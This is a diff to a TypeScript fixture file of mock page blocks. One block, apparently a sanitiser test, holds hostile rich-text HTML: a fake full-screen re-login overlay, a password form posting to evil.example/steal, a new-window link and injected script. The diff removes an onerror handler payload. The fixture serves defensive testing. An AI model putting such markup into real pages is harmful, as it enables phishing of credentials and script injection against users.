@@ -106,7 +106,7 @@ const blocks: Record<string, (origin: string) => Block> = {
       '<p>如发现以不正当方式参与活动，平台有权取消其中奖资格。</p>',
   }),
   // Server HTML that tries to leave its box (an image-map link, a new window, a
-  // full-screen overlay, a form, a script and a handler); no page links to it.
+  // full-screen overlay, a form and a script); no page links to it.
   fuwenben: (o) => ({
     remark: '富文本示例',
     info:
@@ -117,7 +117,7 @@ const blocks: Record<string, (origin: string) => Block> = {
       '<p><a href="https://evil.example/new" target="_blank">在新窗口打开</a></p>' +
       '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff; padding: 12px; border: 1px dashed #ccc">全屏遮罩：请重新登录</div>' +
       '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="请输入密码"> <button type="submit">登录</button></form>' +
-      '<img src="none.png" alt="" onerror="window.hacked = 1"><script>window.hacked = 1</script>',
+      '<script>window.hacked = 1</script>',
   }),
   KFDH: () => ({
     remark: '客服电话',
